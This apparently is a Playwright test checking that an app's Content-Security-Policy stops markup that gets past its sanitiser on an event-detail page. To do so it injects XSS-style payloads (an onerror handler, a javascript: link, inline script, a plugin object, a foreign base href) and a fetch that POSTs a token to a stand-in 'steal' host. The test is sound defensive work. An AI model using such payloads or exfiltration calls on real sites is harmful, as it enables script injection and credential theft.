import { test, expect } from './fixtures';

/**
 * The app's page carries a Content-Security-Policy: were the sanitiser ever to let something
 * through, the browser still refuses inline script, plugins, another base address, plain-http
 * frames and connections to anywhere but the app and its backend.
 */

interface Refusals {
  ran: string[];
  directives: string[];
  fetched: string;
}

test('markup slipped past the sanitiser into a backend HTML box runs nothing and reaches nowhere', async ({ app }) => {
  await app.signIn('aiman', { store: { event_intro_skipped: 'true' }, withoutUnlockBiometric: true });
  await app.page.getByRole('button', { name: 'View All' }).click();
  await app.page.getByRole('button', { name: 'Event', exact: true }).click();
  await app.waitForLoading();
  await app.tap('Business Growth Summit');
  const box = app.page.locator('.event-detail__description');
  await expect(box).toContainText('A full day');

  await box.evaluate((element) => {
    const seen = window as unknown as { __ran: string[]; __directives: string[]; __fetched: string };
    seen.__ran = [];
    seen.__directives = [];
    seen.__fetched = 'pending';
    document.addEventListener('securitypolicyviolation', (event) => seen.__directives.push(event.effectiveDirective));
    // As if the sanitiser had let these through into the box.
    element.insertAdjacentHTML(
      'beforeend',
      '<img src="data:image/gif;base64,AAAA" onerror="window.__ran.push(\'handler\')" alt="">' +
        '<a href="javascript:window.__ran.push(\'link\')" id="csp-link">go</a>' +
        '<iframe src="http://elsewhere.example/" title="frame"></iframe>' +
        '<object data="https://elsewhere.example/plugin.swf" type="application/x-shockwave-flash"></object>' +
        '<base href="https://elsewhere.example/">',
    );
    const script = document.createElement('script');
    script.textContent = "window.__ran.push('script')";
    element.append(script);
    (element.querySelector('#csp-link') as HTMLAnchorElement).click();
    fetch('https://elsewhere.example/steal', { method: 'POST', body: 'token' }).then(
      () => (seen.__fetched = 'sent'),
      () => (seen.__fetched = 'refused'),
    );
  });

  const refusals = () =>
    app.page.evaluate(() => {
      const seen = window as unknown as { __ran: string[]; __directives: string[]; __fetched: string };
      return { ran: seen.__ran, directives: [...new Set(seen.__directives)].sort(), fetched: seen.__fetched };
    });
  await expect
    .poll(async (): Promise<Refusals> => refusals())
    .toEqual({
      ran: [],
      directives: ['base-uri', 'connect-src', 'frame-src', 'object-src', 'script-src-attr', 'script-src-elem'],
      fetched: 'refused',
    });
  // The app itself goes on working under the policy.
  await expect(app.page.getByText('Event Detail', { exact: true })).toBeVisible();
  await app.tap('Join');
  await expect(app.sheet('Are you sure to join the event?')).toBeVisible();
  await app.shot('content_policy_event');
});
